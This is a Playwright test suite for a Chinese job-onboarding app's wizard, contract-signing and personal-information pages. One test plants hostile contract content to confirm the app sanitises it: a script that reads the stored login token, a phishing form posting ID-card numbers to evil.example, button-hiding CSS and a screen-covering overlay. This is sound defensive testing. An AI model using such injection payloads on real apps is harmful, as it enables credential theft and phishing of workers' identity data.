import type { Page } from '@playwright/test'
import { test, expect, openApp, stored, topPage } from './fixtures'
import {
  frame,
  modal,
  pauseClock,
  routerBack,
  session,
  toast,
  logged,
  pagesAtRest,
  recordToasts,
  toastsShown,
} from './helpers'

const WIZARD = '/entry/entryProcess/newindex'
const LIST = '/entry/contract/contract'
const WORK = 3002

const title = (page: Page) => topPage(page).locator('.title-text')
const bar = (page: Page) => topPage(page).locator('.wizard-buttons')
const reports = (page: Page) => page.evaluate(() => window.__device.analytics.reports)
const personal = {
  telephone: '13912345678',
  appPersonalGroups: [
    {
      group: '基本信息',
      personalItemList: [{ itemKey: 'name', title: '姓名', itemValue: '张三', json: false, require: true }],
    },
  ],
}
async function worker(standin: any, extra: Record<string, unknown> = {}) {
  return session(standin, { workId: WORK, taskTag: '102', entryStatus: 0, ...extra })
}

test.describe('onboarding wizard', () => {
  test('opened without a stored job it says that the onboarding could not be read, and asks nothing', async ({
    page,
    standin,
  }) => {
    await openApp(page, WIZARD, { storage: await session(standin) })
    await expect(topPage(page)).toHaveAttribute('data-route', WIZARD.slice(1))
    await expect(toast(page, '入职信息查询失败')).toBeVisible()
    await expect(bar(page)).toHaveCount(0)
    // the title-bar button has nothing to show
    await expect(topPage(page).getByRole('button', { name: '常见问题' })).toHaveCount(0)
    expect(await standin.log({ path: /^app\/entry\// })).toEqual([])
  })

  test('a worker reads a PDF under its countdown, passes the form and the contracts, and returns home', async ({
    page,
    standin,
  }) => {
    await standin.control('entry.job', {
      workId: WORK,
      trains: [{ title: '员工手册', fileUrl: '/files/demo/train-42.pdf', duration: 3, status: 0, customerTrainId: 42 }],
      personal,
      contracts: [{ name: '劳动合同', sign: 1, type: 2 }],
      certificate: 1,
    })
    await standin.control('entry.identity', { status: 1, bankNumber: '6214836512345678' })
    await page.clock.install()
    await openApp(page, WIZARD, { storage: await worker(standin) })

    await expect(title(page)).toHaveText('入职办理 (1/3)')
    // the countdown starts with the step: stop the clock before a slow machine lets a second of it pass
    await pauseClock(page)
    const view = topPage(page).locator('iframe.child-webview')
    await expect(view).toHaveAttribute(
      'src',
      new RegExp(
        'hybrid/html/pdf\\.html\\?file=' + encodeURIComponent('/files/demo/train-42.pdf').replace(/[.%]/g, '\\$&'),
      ),
    )
    const next = bar(page).locator('.wbtn.next')
    await expect(bar(page).locator('.wbtn')).toHaveCount(1)
    await expect(next).toBeDisabled()
    await expect(next).toHaveText(/剩余阅读时间\s+0:3/)
    await expect.poll(() => stored(page, 'telephone')).toBe('13912345678')

    await page.clock.runFor(1000)
    await expect(next).toHaveText(/剩余阅读时间\s+0:2/)
    await page.clock.runFor(2000)
    await expect(next).toHaveText('下一步')
    await expect(next).toBeEnabled()
    // the viewer draws on its own timers, which run again once the clock does
    await page.clock.resume()
    await expect(page.frameLocator('iframe.child-webview').locator('canvas.pdf-page').first()).toBeVisible()
    await expect.poll(async () => (await standin.log({ path: 'app/menu/train/finish', method: 'PUT' })).length).toBe(1)
    const [reg] = await logged(() => standin.log({ path: 'app/menu/addTrainRecord', method: 'PUT' }))
    expect(reg.body).toEqual({ customerTrainId: 42, workId: WORK })
    await page.clock.resume()

    await next.click()
    await expect(title(page)).toHaveText('入职办理 (2/3)')
    await expect(view).toHaveCount(0)
    await expect(topPage(page).getByTestId('person-form')).toContainText('姓名')
    await expect(bar(page).locator('.wbtn')).toHaveText(['上一步', '下一步'])

    // Next takes one tap per 500 ms
    await page.clock.fastForward(600)
    await bar(page).getByRole('button', { name: '下一步' }).click()
    await expect(title(page)).toHaveText('入职办理 (3/3)')
    await expect(topPage(page).locator('.contract-row')).toHaveText([/劳动合同\s*已签署/])
    // every contract is signed: the list offers the submission at once; the worker checks first
    await expect(modal(page)).toContainText('您已完成所有合同的签署')
    await modal(page).getByRole('button', { name: '返回检查' }).click()
    await expect(modal(page)).toHaveCount(0)
    await expect(bar(page).locator('.wbtn.next')).toHaveText('提交')
    await page.clock.fastForward(600)
    await bar(page).getByRole('button', { name: '提交' }).click()

    await expect(topPage(page)).toContainText('已提交审核')
    await expect(title(page)).toHaveText('入职办理 (3/3)')
    await expect(bar(page)).toHaveCount(0)
    await expect.poll(() => standin.control('entry.submissions')).toEqual([String(WORK)])
    await expect.poll(() => stored(page, 'ids')).toBe(1)
    await topPage(page).getByRole('button', { name: '返回首页' }).click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/tabBar/index/home')
    await expect
      .poll(() => reports(page))
      .toEqual(expect.arrayContaining([{ reporter: 'report', name: 'success', value: '合同签署成功' }]))
  })

  test('"常见问题" shows the job\'s questions in the sub-window; a job without questions hides the button', async ({
    page,
    standin,
  }) => {
    await standin.control('entry.job', { workId: WORK, contracts: [{ name: '劳动合同', sign: 0 }] })
    await standin.control('workbench.questions', {
      workId: WORK,
      rows: [
        { question: '入职需要带什么？', answer: '材'.repeat(95) },
        { question: '工资几号发？', answer: '每'.repeat(60) },
      ],
    })
    await openApp(page, WIZARD, { storage: await worker(standin) })
    await expect(title(page)).toHaveText('入职办理 (1/1)')
    await expect(bar(page).locator('.wbtn')).toHaveText(['下一步'])
    await topPage(page).getByRole('button', { name: '常见问题' }).click()
    const win = page.locator('.sub-window')
    await expect(win).toBeVisible()
    await expect(win.locator('.faq-title')).toHaveText('常见问题')
    await expect(win.locator('.faq-q')).toHaveText(['Q：入职需要带什么？', 'Q：工资几号发？'])
    await expect(win).toHaveCSS('height', '200px')

    await standin.control('workbench.questions', { workId: WORK, rows: [] })
    await page.reload()
    await expect(title(page)).toHaveText('入职办理 (1/1)')
    await expect(topPage(page).getByRole('button', { name: '常见问题' })).toHaveCount(0)
  })

  test('"上一步" goes back an item, reopens its PDF and leaves Next enabled', async ({ page, standin }) => {
    await standin.control('entry.job', {
      workId: WORK,
      trains: [
        { title: '门店须知', fileUrl: '/files/demo/train-51.pdf', duration: 0, status: 1 },
        { title: '员工手册', fileUrl: '/files/demo/train-52.pdf', duration: 20, status: 0 },
      ],
      contracts: [{ name: '劳动合同', sign: 0 }],
    })
    await openApp(page, WIZARD, { storage: await worker(standin) })
    const view = topPage(page).locator('iframe.child-webview')
    await expect(view).toHaveAttribute('src', /train-51\.pdf/)
    await bar(page).getByRole('button', { name: '下一步' }).click()
    await expect(view).toHaveAttribute('src', /train-52\.pdf/)
    await expect(bar(page).locator('.wbtn.next')).toBeDisabled()
    await expect(bar(page).locator('.wbtn.next')).toHaveText(/剩余阅读时间\s+0:(20|19)/)
    await standin.clearLog()
    await bar(page).getByRole('button', { name: '上一步' }).click()
    await expect(view).toHaveAttribute('src', /train-51\.pdf/)
    await expect(bar(page).locator('.wbtn')).toHaveText(['下一步'])
    await expect(bar(page).locator('.wbtn.next')).toBeEnabled()
    // the detail is read again, but the item reached is neither registered nor timed
    await expect.poll(async () => (await standin.log({ path: `app/entry/${WORK}`, method: 'GET' })).length).toBe(1)
    expect(await standin.log({ path: 'app/menu/addTrainRecord' })).toHaveLength(0)
    await expect.poll(() => page.evaluate(() => window.__device.childWebview.open().length)).toBe(1)
  })

  test('a detail the server refuses leaves no step and no button', async ({ page, standin }) => {
    await standin.override({ method: 'GET', path: `app/entry/${WORK}`, body: { code: 500, msg: '工作记录不存在' } })
    await openApp(page, WIZARD, { storage: await worker(standin) })
    await expect(toast(page, '入职信息查询失败')).toBeVisible()
    await expect(bar(page)).toHaveCount(0)
    await expect(title(page)).toHaveText('')
  })

  test("the form's school row opens the search page; the school chosen there comes back into the wizard's form", async ({
    page,
    standin,
  }) => {
    await standin.control('entry.job', { workId: WORK, personal, contracts: [{ name: '劳动合同', sign: 0 }] })
    await openApp(page, WIZARD, { storage: await worker(standin) })
    await expect(title(page)).toHaveText('入职办理 (1/2)')
    const row = topPage(page).getByTestId('person-form').locator('.i-form-item[data-prop="school"] .editor-row')
    await expect(row).toHaveText('深圳职业技术学院')
    await row.click()

    await expect(topPage(page)).toHaveAttribute('data-route', 'entry/personInfo/search/index')
    await topPage(page).getByPlaceholder('请输入关键字模糊匹配').fill('深圳')
    await topPage(page).locator('.search-row', { hasText: '深圳大学' }).click()

    await expect(topPage(page)).toHaveAttribute('data-route', 'entry/entryProcess/newindex')
    await expect(row).toHaveText('深圳大学')
    await expect
      .poll(async () => (await standin.log({ path: 'app/menu/personal', method: 'PUT' })).map((e) => e.body))
      .toEqual([expect.objectContaining({ itemKey: 'school', itemValue: '深圳大学' })])
  })

  test('going back from the wizard tells the home tab with "finish"', async ({ page, standin }) => {
    await standin.control('entry.job', { workId: WORK, contracts: [{ name: '劳动合同', sign: 0 }] })
    await openApp(page, '/pages/tabBar/index/home', { storage: await worker(standin) })
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/tabBar/index/home')
    await standin.clearLog()
    await page.evaluate((u) => window.__device.router.navigateTo(u), WIZARD)
    await expect(title(page)).toHaveText('入职办理 (1/1)')
    await topPage(page).getByRole('button', { name: '返回' }).click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/tabBar/index/home')
    await expect
      .poll(async () => (await standin.log({ path: 'app/menu/work/list', method: 'GET' })).length)
      .toBeGreaterThan(0)
  })
})

test.describe('contracts', () => {
  test('on Android an ordinary contract is read as text, signed, then shown as PDF; the list submits and finishes', async ({
    page,
    standin,
  }) => {
    await standin.control('entry.job', { workId: WORK, contracts: [{ id: 701, name: '劳动合同', type: 2, sign: 0 }] })
    await standin.control('entry.identity', { status: 1, bankNumber: '6214836512345678' })
    await openApp(page, LIST, { os: 'android', storage: await worker(standin) })
    const list = frame(page, LIST)
    await expect(list.locator('.contract-row')).toHaveText([/劳动合同\s*待签署/])
    await expect(list.getByRole('button', { name: '提交' })).toBeVisible()
    await list.locator('.contract-row').click()

    await expect(topPage(page)).toHaveAttribute('data-route', 'entry/contract/detail')
    await expect.poll(() => page.url()).toContain('detail?id=701&sign=0&name=')
    await expect(topPage(page).locator('.contract-text')).toContainText('乙方同意遵守本合同的全部条款')
    await expect(title(page)).toHaveText('合同详情')
    await expect.poll(() => page.evaluate(() => (window as any).__pwned)).toBeUndefined()
    await expect(topPage(page).getByRole('button', { name: '分享到微信' })).toHaveCount(0)
    await topPage(page).getByRole('button', { name: '签署' }).click()
    await expect(toast(page, '签署成功')).toBeVisible()
    const viewer = topPage(page).locator('iframe')
    await expect(viewer).toHaveAttribute('src', /hybrid\/html\/web\/viewer\.html\?file=.*contract-701\.pdf/)
    await expect(
      page.frameLocator('section.page-frame[aria-hidden="false"] iframe').locator('canvas.pdf-page').first(),
    ).toBeVisible()
    await expect(topPage(page).getByRole('button', { name: '签署' })).toHaveCount(0)

    await routerBack(page)
    await expect(list.locator('.contract-row')).toHaveText([/劳动合同\s*已签署/])
    await expect(modal(page)).toContainText('您已完成所有合同的签署')
    await modal(page).getByRole('button', { name: '提交审核' }).click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'entry/contract/finish')
    await expect(topPage(page)).toContainText('审核过程中出现问题工作人员会跟您电话沟通请保持电话通畅')
    await expect.poll(() => stored(page, 'ids')).toBe(1)
    await topPage(page).getByRole('button', { name: '返回首页' }).click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/tabBar/index/home')
  })

  test('a contract signed before a back says nothing over the list, which shows it signed', async ({
    page,
    standin,
  }) => {
    await standin.control('entry.job', { workId: WORK, contracts: [{ id: 701, name: '劳动合同', type: 2, sign: 0 }] })
    await standin.control('entry.identity', { status: 1, bankNumber: '6214836512345678' })
    await openApp(page, LIST, { os: 'android', storage: await worker(standin) })
    const list = frame(page, LIST)
    await list.locator('.contract-row').click()
    await expect(topPage(page).locator('.contract-text')).toContainText('乙方同意遵守本合同的全部条款')
    await standin.override({ method: 'PUT', path: 'app/menu/signNormalContract', delayMs: 1500, times: 1 })
    const late = page.waitForResponse((r) => r.url().includes('/app/menu/signNormalContract'))
    await topPage(page).getByRole('button', { name: '签署' }).click()
    await expect
      .poll(async () => (await standin.log({ path: 'app/menu/signNormalContract', method: 'PUT' })).length)
      .toBe(1)
    await recordToasts(page)
    await routerBack(page)
    await expect(topPage(page)).toHaveAttribute('data-route', LIST.slice(1))
    await expect(page.locator('.van-toast--loading')).toBeHidden()
    await (await late).finished()
    await expect(list.locator('.contract-row')).toHaveText([/劳动合同\s*已签署/])
    expect(await toastsShown(page, '签署成功')).toEqual([])
    expect(await standin.log({ path: 'app/menu/pdfImageForContract/701' })).toEqual([])
  })

  test('a list closed before its answer says nothing over the page below; a submission answered after a back is kept and opens nothing', async ({
    page,
    standin,
  }) => {
    await standin.control('entry.job', { workId: WORK, contracts: [] })
    await openApp(page, '/pages/tabBar/index/home', { os: 'android', storage: await worker(standin) })
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/tabBar/index/home')
    await standin.override({ method: 'GET', path: 'app/menu/contract/list', delayMs: 1000, times: 1 })
    let late = page.waitForResponse((r) => r.url().includes('/app/menu/contract/list'))
    await page.evaluate((u) => window.__device.router.navigateTo(u), LIST)
    await expect.poll(async () => (await standin.log({ path: 'app/menu/contract/list' })).length).toBe(1)
    await recordToasts(page)
    await routerBack(page)
    await (await late).finished()
    // the list opened again answers after the closed one's answer came
    await standin.control('entry.job', { workId: WORK, contracts: [{ id: 721, name: '劳动合同', type: 2, sign: 1 }] })
    await standin.control('entry.identity', { status: 1, bankNumber: '6214836512345678' })
    await page.evaluate((u) => window.__device.router.navigateTo(u), LIST)
    const list = frame(page, LIST)
    await expect(list.locator('.contract-row')).toHaveText([/劳动合同\s*已签署/])
    expect(await toastsShown(page, '该岗位暂未配置合同项')).toEqual([])
    await expect(modal(page)).toContainText('您已完成所有合同的签署')
    await modal(page).getByRole('button', { name: '返回检查' }).click()
    await standin.override({ method: 'PUT', path: 'app/menu/' + WORK, delayMs: 1000, times: 1 })
    late = page.waitForResponse((r) => r.url().endsWith('/app/menu/' + WORK))
    await list.getByRole('button', { name: '提交' }).click()
    await expect.poll(async () => (await standin.log({ path: 'app/menu/' + WORK, method: 'PUT' })).length).toBe(1)
    await routerBack(page)
    await (await late).finished()
    await expect.poll(() => standin.control('entry.submissions')).toEqual([String(WORK)])
    await expect.poll(() => stored(page, 'ids')).toBe(1)
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/tabBar/index/home')
    await expect(frame(page, 'entry/contract/finish')).toHaveCount(0)
  })

  test('"提交" with a contract still to sign says "请先签署合同" and submits only once all are signed', async ({
    page,
    standin,
  }) => {
    await standin.control('entry.job', {
      workId: WORK,
      contracts: [
        { id: 711, name: '劳动合同', type: 2, sign: 1 },
        { id: 712, name: '保密协议', type: 2, sign: 0 },
      ],
    })
    await standin.control('entry.identity', { status: 1, bankNumber: '6214836512345678' })
    await openApp(page, LIST, { os: 'android', storage: await worker(standin) })
    const list = frame(page, LIST)
    await expect(list.locator('.contract-row')).toHaveText([/劳动合同\s*已签署/, /保密协议\s*待签署/])
    await list.getByRole('button', { name: '提交' }).click()
    await expect(toast(page, '请先签署合同')).toBeVisible()
    await expect(topPage(page)).toHaveAttribute('data-route', 'entry/contract/contract')

    await list.locator('.contract-row').nth(1).click()
    await topPage(page).getByRole('button', { name: '签署' }).click()
    await expect(toast(page, '签署成功')).toBeVisible()
    await routerBack(page)
    await expect(list.locator('.contract-row')).toHaveText([/劳动合同\s*已签署/, /保密协议\s*已签署/])
    await modal(page).getByRole('button', { name: '返回检查' }).click()
    await expect(modal(page)).toBeHidden()
    await list.getByRole('button', { name: '提交' }).click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'entry/contract/finish')
    // the refused tap asked nothing: the one identity check and the one submission are the second tap's
    await expect.poll(() => standin.control('entry.submissions')).toEqual([String(WORK)])
    await expect
      .poll(async () => (await standin.log({ path: /^app\/entry\/identity\/verifyByUserId\//, method: 'GET' })).length)
      .toBe(1)
  })

  test('on iOS a signed contract in force shows its PDF through the local viewer and can be shared', async ({
    page,
    standin,
  }) => {
    await openApp(page, '/entry/contract/detail?id=71&sign=4&name=%E5%8A%B3%E5%8A%A8%E5%90%88%E5%90%8C', {
      os: 'ios',
      storage: await worker(standin),
    })
    const view = topPage(page).locator('iframe')
    await expect(view).toHaveAttribute('src', /hybrid\/html\/web\/viewer\.html\?file=.*contract-71\.pdf$/)
    await expect(
      page.frameLocator('section.page-frame[aria-hidden="false"] iframe').locator('canvas.pdf-page').first(),
    ).toBeVisible()
    await topPage(page).getByRole('button', { name: '分享到微信' }).click()
    await expect
      .poll(() => page.evaluate(() => window.__device.apps.shares))
      .toEqual([expect.objectContaining({ text: '合同', href: expect.stringMatching(/contract-71\.pdf$/) })])
  })

  test('the contract text stays in its box: its link, form, style and cover reach nothing of the app', async ({
    page,
    context,
    request,
    standin,
  }) => {
    const storage = await worker(standin)
    // an uploaded page that reads the app's storage when it runs at the app's origin
    const probe =
      '<!doctype html><p id="out"></p><script>var t; try { t = "read " + localStorage.getItem("pv:token") } catch (e) { t = "blocked" } document.getElementById("out").textContent = t</script>'
    const up = await request.post('/recapi/app/comm/aliyun/upload', {
      headers: { token: String(storage.token) },
      multipart: { file: { name: 'terms.html', mimeType: 'text/html', buffer: Buffer.from(probe) } },
    })
    const uploaded = new URL(JSON.parse(await up.text()).data as string)
    const content =
      '<h2 style="text-align:center">劳动合同</h2><p><b>甲方</b>：深圳禾田餐饮管理有限公司</p>' +
      '<table border="1"><tr><td>月工资</td><td>5000元</td></tr></table><img src="/files/common/share/logo.png" alt="印章">' +
      `<p>详见<a href="${uploaded.pathname}">补充条款</a></p>` +
      '<form action="https://evil.example/collect" method="post"><p>请输入身份证号</p><input name="idcard"><button type="submit">确认</button></form>' +
      '<style>.btn.sign, button { display: none !important }</style>' +
      '<div class="cover" style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff;margin-top:-500px">请先联系客服</div>'
    await standin.override({
      method: 'GET',
      path: 'app/menu/contract/706',
      body: { code: 200, msg: '操作成功', data: { id: 706, content, isSign: 0 } },
    })
    const tabs: string[] = []
    context.on('page', (p) => tabs.push(p.url()))
    await openApp(page, '/entry/contract/detail?id=706&sign=0&name=x', { os: 'android', storage })
    const text = topPage(page).locator('.contract-text')
    await expect(text).toContainText('请先联系客服')

    // the formatting stays
    await expect(text.locator('h2')).toHaveCSS('text-align', 'center')
    await expect(text.locator('b')).toHaveText('甲方')
    await expect(text.locator('td').nth(1)).toHaveText('5000元')
    await expect(text.locator('img')).toHaveJSProperty('complete', true)
    expect(await text.locator('img').evaluate((i: HTMLImageElement) => i.naturalWidth)).toBeGreaterThan(0)
    // no control of a foreign form to type into
    await expect(topPage(page).locator('form, input, textarea, select')).toHaveCount(0)
    await expect(text).toContainText('请输入身份证号')
    // the page's own buttons and title bar show and take taps; the cover stays inside the text's box
    await expect(topPage(page).getByRole('button', { name: '签署' })).toBeVisible()
    await topPage(page).getByRole('button', { name: '签署' }).click({ trial: true })
    const barShows = await topPage(page)
      .locator('header.title-bar')
      .evaluate((bar) => {
        const r = bar.getBoundingClientRect()
        const hit = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
        return !!hit && bar.contains(hit)
      })
    expect(barShows).toBe(true)
    const box = (await text.boundingBox())!
    const cover = (await text.getByText('请先联系客服').boundingBox())!
    expect(cover.y).toBeGreaterThanOrEqual(box.y)
    expect(cover.y + cover.height).toBeLessThanOrEqual(box.y + box.height + 1)
    await expect(text.getByText('请先联系客服')).not.toHaveCSS('position', 'fixed')

    // the link opens in the isolated web view; the app stays the top page
    await text.getByRole('link', { name: '补充条款' }).click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'other/webview')
    await expect.poll(() => page.url()).toContain('#/other/webview?url=' + encodeURIComponent(uploaded.href))
    const view = topPage(page).locator('iframe')
    await expect(view).toHaveAttribute('src', uploaded.href)
    expect(await view.getAttribute('sandbox')).not.toContain('allow-same-origin')
    await expect(topPage(page).frameLocator('iframe').locator('#out')).toHaveText('blocked')
    expect(tabs).toEqual([])
  })

  test('a refused signature says "合同签署失败" even when the server has its own message', async ({
    page,
    standin,
  }) => {
    await standin.control('entry.job', { workId: WORK, contracts: [{ id: 705, name: '劳动合同', type: 2, sign: 0 }] })
    await standin.override({
      method: 'PUT',
      path: 'app/menu/signNormalContract',
      body: { code: 500, msg: '签署服务繁忙' },
    })
    await openApp(page, '/entry/contract/detail?id=705&sign=0&name=x', { storage: await worker(standin) })
    await topPage(page).getByRole('button', { name: '签署' }).click()
    await expect(toast(page, '合同签署失败')).toBeVisible()
    await expect(topPage(page).locator('.contract-text')).toContainText('劳动合同')
  })

  test('an electronic contract is signed on the provider page; its "backPage" ends it and the list reloads', async ({
    page,
    standin,
  }) => {
    await standin.control('entry.job', { workId: WORK, contracts: [{ id: 702, name: '保密协议', type: 1, sign: 0 }] })
    await standin.control('entry.identity', { status: 1, bankNumber: '6214836512345678' })
    await openApp(page, LIST, { storage: await worker(standin) })
    await frame(page, LIST).locator('.contract-row').click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'entry/contract/eleDetail')
    const provider = page.frameLocator('section.page-frame[aria-hidden="false"] iframe')
    await expect(provider.locator('#which')).toHaveText('合同编号：702')
    await standin.clearLog()
    await pagesAtRest(page)
    await provider.getByRole('button', { name: '完成签署' }).click()
    await expect(modal(page)).toContainText('合同签署成功')
    await modal(page).getByRole('button', { name: '确定' }).click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'entry/contract/contract')
    await expect
      .poll(async () => (await standin.log({ path: 'app/menu/contract/list', method: 'GET' })).length)
      .toBeGreaterThan(0)
  })

  test('a signed contract handled offline shows the notice and "联系平台" opens the consultant', async ({
    page,
    standin,
  }) => {
    await standin.control('entry.job', {
      workId: WORK,
      contracts: [{ id: 9, name: '劳务协议', sign: 4, signSg: 1, postId: 101 }],
    })
    await standin.control('entry.identity', { status: 1, bankNumber: '6214836512345678' })
    await openApp(page, LIST, { storage: await worker(standin, { taskTag: '105', entryStatus: 2 }) })
    await frame(page, LIST).locator('.contract-row').click()
    await expect(modal(page)).toContainText('此合同暂不支持线上预览/下载，请联系平台线下获取')
    await modal(page).getByRole('button', { name: '联系平台' }).click()
    await expect(frame(page, LIST).locator('.consult-sheet')).toBeVisible()
    await expect(topPage(page)).toHaveAttribute('data-route', 'entry/contract/contract')
  })

  test('an unverified worker is sent to the real-name check with the offline marks', async ({ page, standin }) => {
    await standin.control('entry.job', {
      workId: WORK,
      contracts: [
        { id: 1, sign: 0, signSg: 1 },
        { id: 2, sign: 0, signSg: null },
        { id: 3, sign: 0, signSg: 0 },
      ],
    })
    await standin.control('entry.identity', { status: 0 })
    await openApp(page, LIST, { storage: await worker(standin) })
    await expect(frame(page, LIST).locator('.contract-row')).toHaveCount(3)
    await frame(page, LIST).locator('.contract-row').first().click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'mine/bankcard/addbankcard')
    await expect.poll(() => decodeURIComponent(page.url().split('signSg=')[1] ?? '')).toBe('1,,0')
  })
})

test.describe('question page', () => {
  test('opened as a page it loads the rows of the plain work id and shows no panel', async ({ page, standin }) => {
    await openApp(page, '/entry/problem/problem', { storage: await worker(standin, { tempWorkId: 3001 }) })
    await expect
      .poll(async () =>
        (await standin.log({ path: 'app/menu/question/list', method: 'GET' })).map((e) => e.query.workId),
      )
      .toEqual([String(WORK)])
    await expect(topPage(page).getByRole('dialog')).toHaveCount(0)
  })
})

test.describe('personal-information update page', () => {
  test('"下一步" removes ids and opens the contracts; "取消" goes back', async ({ page, standin }) => {
    await standin.control('entry.job', { workId: WORK, personal, contracts: [{ name: '劳动合同', sign: 0 }] })
    await openApp(page, '/pages/tabBar/index/home', {
      storage: await worker(standin, { ids: 1, taskTag: '103', entryStatus: 1 }),
    })
    await page.evaluate(() => window.__device.router.navigateTo('/entry/personInfo/update'))
    await expect(topPage(page).getByTestId('person-form')).toContainText('姓名')
    await expect(topPage(page).getByTestId('person-form')).toHaveAttribute('data-loads', '1')
    await topPage(page).getByRole('button', { name: '下一步' }).click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'entry/contract/contract')
    await expect.poll(() => stored(page, 'ids')).toBeUndefined()
    // the contract page tells the form below to reload
    await expect(frame(page, '/entry/personInfo/update').getByTestId('person-form')).toHaveAttribute('data-loads', '2')
    await routerBack(page)
    await topPage(page).getByRole('button', { name: '取消' }).click()
    await expect(topPage(page)).toHaveAttribute('data-route', 'pages/tabBar/index/home')
  })

  test('"下一步" removes ids even when the form may not be left yet', async ({ page, standin }) => {
    await standin.control('entry.job', { workId: WORK, personal, contracts: [{ name: '劳动合同', sign: 0 }] })
    await standin.override({
      method: 'GET',
      path: 'app/menu/personalInfoSaveButton',
      body: { code: 200, msg: '', data: { go: false, errorMsg: '请先完善紧急联系人' } },
    })
    await openApp(page, '/entry/personInfo/update', { storage: await worker(standin, { ids: 1 }) })
    await expect(topPage(page).getByTestId('person-form')).toHaveAttribute('data-loads', '1')
    await topPage(page).getByRole('button', { name: '下一步' }).click()
    await expect.poll(() => stored(page, 'ids')).toBeUndefined()
    await expect(toast(page, '请先完善紧急联系人')).toBeVisible()
    await expect(topPage(page)).toHaveAttribute('data-route', 'entry/personInfo/update')
  })
})
